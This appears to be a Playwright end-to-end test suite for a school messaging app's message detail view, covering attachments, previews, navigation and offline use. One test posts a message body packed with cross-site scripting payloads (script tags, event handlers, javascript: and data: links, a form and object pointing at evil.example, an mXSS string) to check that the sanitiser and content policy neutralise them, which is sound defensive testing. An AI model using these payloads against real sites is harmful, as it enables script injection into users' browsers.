import type { APIRequestContext, Page } from '@playwright/test'
import { test, expect, attemptMark } from './fixtures'
import { expectAccessible } from './a11y'
import { controlName, words, type Lang, signIn } from './pages'

// The message detail and its attachments, opened from a card of the messages page, against
// demo-server's pupil Yasmine Benali (D130000001). Each attempt of a test posts its own message.

type MessageInput = Record<string, string | boolean>

async function postMessage(request: APIRequestContext, serverUrl: string, input: MessageInput): Promise<void> {
  const res = await request.post(`${serverUrl}/dev/api/messages`, {
    data: { list: 'profs', kind: 'eleve', code: 'D130000001', notification: false, ...input },
  })
  expect(res.status()).toBe(201)
}

/** Every Content-Security-Policy complaint of the page, and every dialog it tried to open. */
function watch(page: Page): { csp: string[]; dialogs: string[] } {
  const seen = { csp: [] as string[], dialogs: [] as string[] }
  page.on('console', (m) => {
    if (/Content.Security.Policy/i.test(m.text())) seen.csp.push(m.text())
  })
  page.on('dialog', (d) => {
    seen.dialogs.push(d.message())
    void d.dismiss()
  })
  return seen
}

/** From the bottom bar to the messages page, then the card whose excerpt starts with `excerpt`. */
async function openFromList(page: Page, lang: Lang, excerpt: string, tab?: 'administration' | 'events'): Promise<void> {
  await page.locator('nav.bottom-bar').getByRole('button', { name: words[lang].message }).click()
  if (tab) await page.getByTestId(`tab-${tab}`).click()
  await page.getByRole('listitem').filter({ hasText: excerpt }).getByRole('button').first().click()
  await expect(page).toHaveURL(/\/singlemessage$/)
}

const back = (lang: Lang) => controlName(lang, 'back')
const detail = (page: Page) => page.getByTestId('single-message')
const preview = (page: Page) => page.locator('ion-modal.veltiro-preview')

/** Records what the app hands to window.open; the real call still runs. */
async function recordOpens(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as { __opened: string[][]; open: typeof window.open }
    const real = window.open.bind(window)
    w.__opened = []
    w.open = (url?: string | URL, target?: string, features?: string) => {
      w.__opened.push([String(url), target ?? '', features ?? ''])
      return real(url, target, features)
    }
  })
}

/** Runs `tap` and gives the address it opened, checking it went to a new context without a way back. */
async function opened(page: Page, tap: () => Promise<void>): Promise<string> {
  const before = await page.evaluate(() => (window as unknown as { __opened: string[][] }).__opened.length)
  await tap()
  await expect.poll(() => page.evaluate(() => (window as unknown as { __opened: string[][] }).__opened.length)).toBe(before + 1)
  const [url, target, features] = await page.evaluate(() => (window as unknown as { __opened: string[][] }).__opened.at(-1)!)
  expect([target, features]).toEqual(['_blank', 'noopener'])
  return url
}

for (const lang of ['en', 'ar'] as const) {
  test(`${lang}: header, body with its links, every kind of attachment, the picture and PDF previews`, async ({ page, context, request, serverUrl }) => {
    const seen = watch(page)
    await recordOpens(page)
    // the outside site, without going out
    await context.route('https://example.org/**', (r) => r.fulfill({ contentType: 'text/html', body: '<title>site</title>' }))
    const tag = `Sortie ${lang} au musée ${attemptMark()}`
    await postMessage(request, serverUrl, {
      nomProf: 'Mme Claire Fontaine',
      matiere: 'Sciences',
      is_inscription: '1',
      date: 'Lundi 12 mai',
      content: `<p>${tag}. Lisez le <a href="../assets/upload/reglement.pdf">r&egrave;glement</a> ou le <a href="https://example.org/ecole">site</a>.</p>`,
      file: 'sortie-scolaire.jpg',
      typeFile: 'image',
      otherFiles: 'affiche-kermesse.png|devoir-maths.pdf|fiche-inscription.docx',
    })
    await signIn(page, lang)
    await openFromList(page, lang, tag)
    const w = words[lang]
    const screen = detail(page)

    await expect(screen.getByRole('heading', { level: 2 })).toHaveText('Mme Claire Fontaine - Sciences')
    await expect(screen.getByText(/^\d{2}\/\d{2}\/\d{4} \d{2}:\d{2}$/)).toBeVisible()
    await expect(screen.getByRole('tab', { name: w.message })).toHaveAttribute('aria-selected', 'true')
    await expect(screen.getByTestId('message-body')).toContainText(`${tag}. Lisez le règlement ou le site.`)
    await expect(screen.getByText(`${w.for_date} Lundi 12 mai`)).toBeVisible()
    // the reply button comes first, then the date, then the body
    const reply = screen.getByRole('button', { name: w.repondre })
    expect((await reply.boundingBox())!.y).toBeLessThan((await screen.getByText('Lundi 12 mai').boundingBox())!.y)
    await expectAccessible(page, `message detail, message tab (${lang})`)

    // a link written relative to the server opens on the server, in a context of its own
    expect(await opened(page, () => screen.getByRole('link', { name: 'règlement' }).click())).toBe(`${serverUrl}/assets/upload/reglement.pdf`)
    expect(await opened(page, () => screen.getByRole('link', { name: 'site' }).click())).toBe('https://example.org/ecole')
    await expect(page).toHaveURL(/\/singlemessage$/)

    await reply.click()
    await expect(page.getByRole('dialog', { name: w.listen_to_you })).toBeVisible()
    await page.keyboard.press('Escape')
    await expect(page.getByRole('dialog', { name: w.listen_to_you })).toBeHidden()

    await screen.getByRole('tab', { name: w.attachements }).click()
    const pictures = screen.getByTestId('attachment-picture')
    await expect(pictures).toHaveCount(2)
    for (const img of await pictures.getByRole('img').all()) {
      await expect.poll(() => img.evaluate((el) => (el as HTMLImageElement).naturalWidth ?? 0)).toBeGreaterThan(0)
    }
    await expect(screen.getByTestId('attachment-pdf')).toHaveText('devoir-maths.pdf')
    await expect(screen.getByTestId('attachment-other')).toHaveText('fiche-inscription.docx')
    await expect(screen.getByText(w.no_file_found)).toHaveCount(0)
    await expectAccessible(page, `message detail, attachments tab (${lang})`)

    // a document that is neither a picture nor a PDF goes to another application
    expect(await opened(page, () => screen.getByTestId('attachment-other').click())).toBe(`${serverUrl}/assets/upload/fiche-inscription.docx`)

    // the main picture, full screen, zoomable
    await pictures.first().click()
    const image = preview(page).getByTestId('image-preview').getByRole('img', { name: 'sortie-scolaire.jpg' })
    await expect.poll(() => image.evaluate((el) => (el as HTMLImageElement).naturalWidth ?? 0)).toBeGreaterThan(0)
    await preview(page).getByTestId('image-preview').dblclick()
    await expect.poll(() => image.evaluate((el) => getComputedStyle(el.parentElement!).transform)).toMatch(/^matrix\((?!1, 0, 0, 1,)/)
    await expectAccessible(page, `picture preview (${lang})`)
    expect(await opened(page, () => preview(page).getByRole('button', { name: w.download }).click())).toBe(`${serverUrl}/assets/upload/sortie-scolaire.jpg`)
    await preview(page).getByRole('button', { name: back(lang) }).click()
    await expect(preview(page)).toHaveCount(0)

    // the PDF, its pages drawn as canvases
    await screen.getByTestId('attachment-pdf').click()
    const pdfPage = preview(page).locator('.page[data-drawn="1"] canvas').first()
    await expect(pdfPage).toBeVisible({ timeout: 20_000 })
    // a canvas draws text in its direction: a PDF page is never mirrored by the Arabic layout
    expect(await pdfPage.evaluate((el) => getComputedStyle(el).direction)).toBe('ltr')
    await expectAccessible(page, `PDF preview (${lang})`)
    expect(await opened(page, () => preview(page).getByRole('button', { name: w.download }).click())).toBe(`${serverUrl}/assets/upload/devoir-maths.pdf`)
    await preview(page).getByRole('button', { name: back(lang) }).click()
    await expect(preview(page)).toHaveCount(0)
    await expect(page).toHaveURL(/\/singlemessage$/)

    // back to the list, on the same tab
    await screen.getByRole('button', { name: back(lang) }).click()
    await expect(page.getByRole('listitem').filter({ hasText: tag })).toBeVisible()

    expect(seen.csp, 'Content-Security-Policy complaints').toEqual([])
    expect(seen.dialogs).toEqual([])
  })
}

for (const lang of ['en', 'ar'] as const) {
  test(`${lang}: the browser's back closes a preview and leaves the detail; once closed, back goes to the list`, async ({ page, request, serverUrl }) => {
    const tag = `Aperçu ${lang} ${Math.random().toString(36).slice(2, 8)}`
    await postMessage(request, serverUrl, {
      nomProf: 'Mme Salma Bennani',
      matiere: 'Arts',
      content: `<p>${tag}</p>`,
      file: 'sortie-scolaire.jpg',
      typeFile: 'image',
      otherFiles: 'devoir-maths.pdf',
    })
    await signIn(page, lang)
    await openFromList(page, lang, tag)
    const screen = detail(page)
    await screen.getByRole('tab', { name: words[lang].attachements }).click()

    // the picture, then the PDF: each back closes the preview and only it
    for (const open of [screen.getByTestId('attachment-picture').first(), screen.getByTestId('attachment-pdf')]) {
      await open.click()
      await expect(preview(page).locator('ion-content')).toBeVisible()
      await page.goBack()
      await expect(preview(page)).toHaveCount(0)
      await expect(page).toHaveURL(/\/singlemessage$/)
      await expect(screen.getByTestId('attachment-pdf')).toBeVisible()
      // forward again does not bring a closed preview back
      await page.goForward()
      await expect(page).toHaveURL(/\/singlemessage$/)
      await expect(screen.getByTestId('attachment-pdf')).toBeVisible()
      await expect(preview(page)).toHaveCount(0)
    }

    // closed by its own button or by Escape, a preview leaves no step behind: the next back is the detail's
    const closers: [() => Promise<void>, () => Promise<void>][] = [
      [() => screen.getByTestId('attachment-picture').first().click(), () => preview(page).getByRole('button', { name: back(lang) }).click()],
      [() => screen.getByTestId('attachment-pdf').click(), () => page.keyboard.press('Escape')],
    ]
    for (const [open, close] of closers) {
      await open()
      await expect(preview(page).locator('ion-content')).toBeVisible()
      await close()
      await expect(preview(page)).toHaveCount(0)
    }
    await page.goBack()
    await expect(page).toHaveURL(/\/home$/)
    await expect(page.getByRole('listitem').filter({ hasText: tag })).toBeVisible()
  })
}

test('a hostile body renders as text and runs nothing', async ({ page, context, request, serverUrl }) => {
  const seen = watch(page)
  const tag = `Texte piégé ${attemptMark()}`
  await postMessage(request, serverUrl, {
    list: 'administration',
    nomProf: 'null',
    matiere: 'SV',
    content:
      `<p>${tag}</p><script>window.__pwned='script';alert(1)</script><img src="x" onerror="window.__pwned='onerror';alert(2)">` +
      `<svg onload="window.__pwned='svg'"><circle r="4"/></svg><iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe>` +
      `<a href="javascript:window.__pwned='link'">lien piege</a> <a href="data:text/html,<script>alert(3)</script>">lien data</a>` +
      `<form action="https://evil.example"><input name="q"><button>Envoyer</button></form><style>ion-app{display:none}</style>` +
      `<div style="position:fixed;inset:0;z-index:99999;background:red">voile</div><details open ontoggle="window.__pwned='toggle'">d</details>` +
      `<object data="https://evil.example/x"></object><math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'">`,
  })
  await signIn(page, 'en')
  await openFromList(page, 'en', tag, 'administration')
  const body = detail(page).getByTestId('message-body')
  await expect(body).toContainText(tag)
  await expect(body).toContainText('lien piege')
  await expect(body).toContainText('voile')
  // the pupil's name when there is no teacher; a 2-character subject is left out
  await expect(detail(page).getByRole('heading', { level: 2 })).toHaveText('Yasmine Benali')

  expect(await body.locator('script, style, iframe, svg, math, object, embed, form, input, button, [onerror], [onload], [ontoggle]').count()).toBe(0)
  expect(await body.locator('a[href]').count()).toBe(0)
  expect(await body.getByText('voile').evaluate((el) => getComputedStyle(el).position)).toBe('static')
  await expect(page.locator('ion-app')).toBeVisible()

  // a link stripped of its address opens nothing
  const popups: string[] = []
  context.on('page', (p) => popups.push(p.url()))
  await body.getByText('lien piege').click()
  await body.getByText('lien data').click()
  await page.waitForTimeout(500)
  expect(popups).toEqual([])
  expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned)).toBeUndefined()
  expect(seen.dialogs).toEqual([])
  await expect(page).toHaveURL(/\/singlemessage$/)
  // Behind the sanitiser, the page's policy: no code from text, the server named, no frames.
  const policy = await page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '')
  // https: for the files the server names; the body's pictures are held to the server by the app
  expect(policy).toContain(`img-src 'self' ${new URL(serverUrl).origin} https: data: blob:`)
  expect(policy).toContain("frame-src 'none'")
  // What the policy reports here is only the parser meeting the handlers it was given; none ran.
  expect(seen.csp.filter((c) => !/inline event handler/i.test(c))).toEqual([])
  // and it is enforced: a script written into the page does not run
  await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__pwned = "inline"'
    document.head.append(s)
  })
  expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned)).toBeUndefined()
})

test('without the school platform, after a restart: the detail opens from the cache; pictures and the PDF fail plainly', async ({ page, context, request, serverUrl }) => {
  const tag = `Hors ligne, fiche jointe ${attemptMark()}`
  await postMessage(request, serverUrl, {
    nomProf: 'M. Julien Morel',
    matiere: 'Arts',
    content: `<p>${tag}</p>`,
    file: 'devoir-maths.pdf',
    typeFile: 'notImage',
    otherFiles: 'affiche-kermesse.png|x',
  })
  await signIn(page, 'en')
  await page.locator('nav.bottom-bar').getByRole('button', { name: words.en.message }).click()
  await expect(page.getByRole('listitem').filter({ hasText: tag })).toBeVisible()
  // The cache is refreshed after the list is shown; a restart at once would find the old rows.
  await page.waitForTimeout(2000)
  // As on the device: the app's own files are at hand, the server is out of reach.
  await context.route(`${serverUrl}/**`, (r) => r.abort('internetdisconnected'))
  await page.addInitScript(() => Object.defineProperty(Navigator.prototype, 'onLine', { configurable: true, get: () => false }))
  await page.reload()
  await expect(page).toHaveURL(/\/home$/)
  await openFromList(page, 'en', tag)
  const screen = detail(page)
  await expect(screen.getByTestId('message-body')).toHaveText(` ${tag} `)
  await screen.getByRole('tab', { name: words.en.attachements }).click()
  await expect(screen.getByTestId('attachment-picture').locator('.net-error')).toBeVisible({ timeout: 15_000 })
  await expect(screen.getByTestId('attachment-other')).toHaveText('x')

  await screen.getByTestId('attachment-pdf').click()
  await expect(preview(page).getByRole('alert')).toHaveText(words.en.try_again, { timeout: 15_000 })
  await preview(page).getByRole('button', { name: back('en') }).click()
  await expect(preview(page)).toHaveCount(0)
})

test('a reload of the detail has no message to show: it goes home', async ({ page, request, serverUrl }) => {
  const tag = `Relecture du message ${attemptMark()}`
  await postMessage(request, serverUrl, { nomProf: 'M. Rachid Alaoui', matiere: 'Mathématiques', content: `<p>${tag}</p>` })
  await signIn(page, 'en')
  await openFromList(page, 'en', tag)
  await page.reload()
  await expect(page).toHaveURL(/\/home$/)
  await expect(page.getByTestId('home')).toBeVisible()
})
